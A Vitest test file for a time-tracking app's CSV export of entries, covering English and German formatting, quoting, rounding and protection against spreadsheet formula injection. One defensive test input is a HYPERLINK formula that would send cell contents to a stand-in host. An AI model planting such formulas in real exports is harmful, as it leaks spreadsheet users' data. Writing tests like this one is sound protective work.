import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { ExportDbService } from '../db/exportDbService';
import { inStep, openTestDatabase, type TestDatabase } from '../../test/kits/testDatabase';
import { makeCustomer, makeEntry, makeProject, makeRate, rowOf } from '../../test/kits/records';
import { entriesCsv, type CsvTexts } from './entriesCsv';

const english: CsvTexts = {
  date: 'Date',
  customer: 'Client',
  project: 'Project',
  rate: 'Hourly Rate',
  rateAmount: 'Amount',
  revenue: 'Revenue',
  from: 'From',
  to: 'To',
  hours: 'Hours',
  hoursMinutes: 'h:mm',
  billable: 'Billable',
  description: 'Description',
  tags: 'Tags',
  yes: 'yes',
  no: 'no',
};
const german: CsvTexts = { ...english, date: 'Datum', customer: 'Kunde', yes: 'ja', no: 'nein' };

describe('the entries of a period as CSV', () => {
  let t: TestDatabase;
  let store: ExportDbService;

  beforeEach(async () => {
    t = await openTestDatabase();
    store = new ExportDbService(t.db, t.log);
    const customer = await t.put(
      'Customers',
      rowOf({ ...makeCustomer({ Name: 'Müller & Söhne' }), ...inStep }),
    );
    const project = await t.put(
      'Projects',
      rowOf({ ...makeProject({ Name: 'Küche', CustomerMobileId: customer }), ...inStep }),
    );
    const rate = await t.put(
      'Rates',
      rowOf({ ...makeRate({ Name: 'Standard', Amount: 1234.5 }), ...inStep }),
    );
    const entry = (overrides: Parameters<typeof makeEntry>[0], flags = {}) =>
      t.put(
        'TimeEntries',
        rowOf({
          ...makeEntry({ ProjectMobileId: project, RateMobileId: rate, ...overrides }),
          ...inStep,
          ...flags,
        }),
      );
    await entry({
      EntryDate: '2014-08-05T00:00:00',
      DurationMinutes: 75,
      Description: 'Said "hello", then\nleft',
      Tags: 'Urgent,Phone',
    });
    await entry({
      EntryDate: '2014-08-04T00:00:00',
      IsInputTimeFromTo: 'true',
      DateTimeFrom: '2000-01-01T09:30:00',
      DateTimeTo: '2000-01-01T10:00:00',
      DurationMinutes: 30,
      IsBillable: 'false',
    });
    // Outside the period, and one marked deleted: neither is exported.
    await entry({ EntryDate: '2014-09-01T00:00:00' });
    await entry({ EntryDate: '2014-08-06T00:00:00' }, { IsDeleted: 1 });
  });

  afterEach(() => t.close());

  it.each([
    {
      language: 'en',
      texts: english,
      pattern: 'MM/DD/YYYY',
      lines: [
        'Date,Client,Project,Hourly Rate,Amount,From,To,Hours,h:mm,Revenue,Billable,Description,Tags',
        // 30 min at 1,234.50 is 617.25; 75 min is 1,543.125, rounded half up to the cent.
        '08/04/2014,Müller & Söhne,Küche,Standard,"1,234.50",09:30,10:00,0.50,0:30,617.25,no,,',
        '08/05/2014,Müller & Söhne,Küche,Standard,"1,234.50",,,1.25,1:15,"1,543.13",yes,"Said ""hello"", then\nleft","Urgent, Phone"',
      ],
    },
    {
      language: 'de',
      texts: german,
      pattern: 'DD.MM.YYYY',
      lines: [
        'Datum;Kunde;Project;Hourly Rate;Amount;From;To;Hours;h:mm;Revenue;Billable;Description;Tags',
        '04.08.2014;Müller & Söhne;Küche;Standard;1.234,50;09:30;10:00;0,50;0:30;617,25;nein;;',
        '05.08.2014;Müller & Söhne;Küche;Standard;1.234,50;;;1,25;1:15;1.543,13;ja;"Said ""hello"", then\nleft";Urgent, Phone',
      ],
    },
  ])(
    'in $language: the separators, quoting and order of the day',
    async ({ language, texts, pattern, lines }) => {
      const rows = await store.selectPeriod('2014-08-01T00:00:00', '2014-08-31T00:00:00');
      const csv = entriesCsv(rows, texts, { language, datePattern: pattern });
      expect(csv.startsWith('\uFEFF')).toBe(true);
      expect(csv.slice(1)).toBe(lines.join('\r\n') + '\r\n');
    },
  );

  it('gives the heading alone for a period without entries', async () => {
    const rows = await store.selectPeriod('2015-01-01T00:00:00', '2015-01-31T00:00:00');
    expect(
      entriesCsv(rows, english, { language: 'en', datePattern: 'DD.MM.YYYY' }).split('\r\n'),
    ).toHaveLength(2);
  });

  it('writes no text that a spreadsheet would run as a formula', () => {
    const row = (text: string) => ({
      EntryDate: '2014-08-04T00:00:00',
      Customer: text,
      Project: text,
      Rate: text,
      RateAmount: null,
      DateTimeFrom: null,
      DateTimeTo: null,
      IsInputTimeFromTo: 'false',
      DurationMinutes: 30,
      IsBillable: 'true',
      Description: text,
      Tags: text,
    });
    const cases = [
      ['=HYPERLINK("http://x.example/?"&A1)', `"'=HYPERLINK(""http://x.example/?""&A1)"`],
      ['+1+2', "'+1+2"],
      ['-2+3', "'-2+3"],
      ['@SUM(A1)', "'@SUM(A1)"],
      ['\t=1', "'\t=1"],
      ['\r=1', `"'\r=1"`],
      // Inside a text the signs are harmless.
      ['Call at 9 - 10 = 1 h', 'Call at 9 - 10 = 1 h'],
    ];
    const csv = entriesCsv(
      cases.map(([text]) => row(text ?? '')),
      english,
      { language: 'en', datePattern: 'MM/DD/YYYY' },
    );
    const lines = csv.slice(1).split('\r\n').slice(1, -1);
    expect(lines).toEqual(
      cases.map(([, cell]) => `08/04/2014,${cell},${cell},${cell},,,,0.50,0:30,,yes,${cell},${cell}`),
    );
  });
});
